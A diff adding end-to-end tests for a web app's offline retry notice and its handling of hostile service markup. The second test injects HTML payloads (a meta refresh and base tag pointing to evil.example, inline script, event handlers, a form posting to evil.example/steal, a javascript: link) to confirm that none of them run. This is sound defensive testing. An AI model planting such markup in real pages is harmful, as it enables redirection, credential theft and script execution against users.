@@ -1,0 +1,91 @@
+import type { Page } from "playwright-core";
+import { afterAll, beforeAll, describe, expect, it } from "vitest";
+import { createSession } from "../../service/sessions";
+import { screenshot, seedSession, seriousA11yViolations, startApp, type TestApp } from "../helpers/e2e";
+
+describe("failures are told and can be retried", () => {
+  let app: TestApp;
+  let member: { id: number; name: string };
+  let business: { id: number; name: string };
+
+  beforeAll(async () => {
+    app = await startApp();
+    member = app.service.db.prepare("SELECT id, name FROM users WHERE phone = '9876543210'").get() as { id: number; name: string };
+    business = app.service.db.prepare("SELECT id, name FROM businesses ORDER BY id LIMIT 1").get() as { id: number; name: string };
+  });
+  afterAll(() => app.close());
+
+  async function memberHome(): Promise<Page> {
+    const page = await app.newPage();
+    await page.context().addCookies([{ name: "zv_sid", value: createSession(app.service.db, "member", member.id).id, url: app.base }]);
+    await seedSession(page, app.base, { LOGIN_ID: String(member.id), NAME: member.name, USER_ADDRESS: "" });
+    await page.goto(`${app.base}/home.html`);
+    await page.locator("#home .search_input").waitFor();
+    await page.locator("#pre-loader").waitFor({ state: "hidden", timeout: 5000 }).catch(() => undefined);
+    return page;
+  }
+
+  it("offline during a details load: the notice shows; back online, its tap brings the details", async () => {
+    const page = await memberHome();
+    await page.locator("#home .search_input").fill(business.name);
+    await page.locator("#home .search_submit").click();
+    const entry = page.locator(`#zv-bst-off-2 .BUSINESS_DTLS[data-id="${business.id}"]`);
+    await entry.waitFor();
+
+    await page.context().setOffline(true);
+    await entry.click();
+    const notice = page.getByRole("button", { name: "No connection. Tap to retry." });
+    await notice.waitFor();
+    // The view keeps its indicator where the details would have been.
+    expect(await page.locator("#home #load_spinner").count()).toBe(1);
+    const box = await notice.boundingBox();
+    const footer = await page.locator("#footer").boundingBox();
+    expect(box && footer && box.y + box.height <= footer.y).toBe(true);
+    expect(box && box.height >= 48 && box.width >= 300).toBe(true);
+    await screenshot(page, "connection-offline-notice");
+    expect(await seriousA11yViolations(page)).toEqual([]);
+
+    await page.context().setOffline(false);
+    // Nothing is sent again without the tap.
+    await page.waitForTimeout(300);
+    expect(await page.locator("#home #load_spinner").count()).toBe(1);
+    const details = page.waitForResponse((r) => r.url().endsWith("/appBp/businessDtlBp.php"));
+    await notice.click();
+    expect((await details).ok()).toBe(true);
+    await page.getByRole("heading", { name: business.name }).waitFor();
+    await notice.waitFor({ state: "hidden" });
+    await screenshot(page, "connection-retried-details");
+  });
+
+  it("hostile service markup neither moves the page nor runs, and its entries still work", async () => {
+    const page = await memberHome();
+    const ran: string[] = [];
+    await page.exposeFunction("__zvRan", (what: string) => void ran.push(what));
+    // The service's list answer, replaced by one carrying every kind of attack.
+    await page.route("**/appBp/loadBusinessSP2.php", (route) =>
+      route.fulfill({
+        contentType: "text/html",
+        body:
+          '<meta http-equiv="refresh" content="0;url=https://evil.example/">' +
+          '<base href="https://evil.example/">' +
+          '<iframe src="https://evil.example/"></iframe><object data="https://evil.example/x"></object><embed src="https://evil.example/x">' +
+          '<script>window.__zvRan("script")</script>' +
+          '<img src="/images/36.png" onload="window.__zvRan(\'onload\')" onerror="window.__zvRan(\'onerror\')">' +
+          '<form action="https://evil.example/steal"><button id="steal">Go</button></form>' +
+          '<a id="js" href="javascript:window.__zvRan(\'link\')">tap</a>' +
+          `<div id="zv-bst-off-2"><a href="#" class="BUSINESS_DTLS" data-id="${business.id}">${business.name}</a></div>`,
+      }),
+    );
+    await page.locator("#home .search_input").fill("anything");
+    await page.locator("#home .search_submit").click();
+    const entry = page.locator(`#zv-bst-off-2 .BUSINESS_DTLS[data-id="${business.id}"]`);
+    await entry.waitFor();
+    await page.locator("#js").click();
+    await page.waitForTimeout(1500);
+    expect(new URL(page.url()).pathname).toBe("/home.html");
+    expect(await page.locator("#home meta, #home base, #home iframe, #home object, #home embed, #home script, #steal").count()).toBe(0);
+    expect(ran).toEqual([]);
+    await entry.click();
+    await page.getByRole("heading", { name: business.name }).waitFor();
+  });
+});
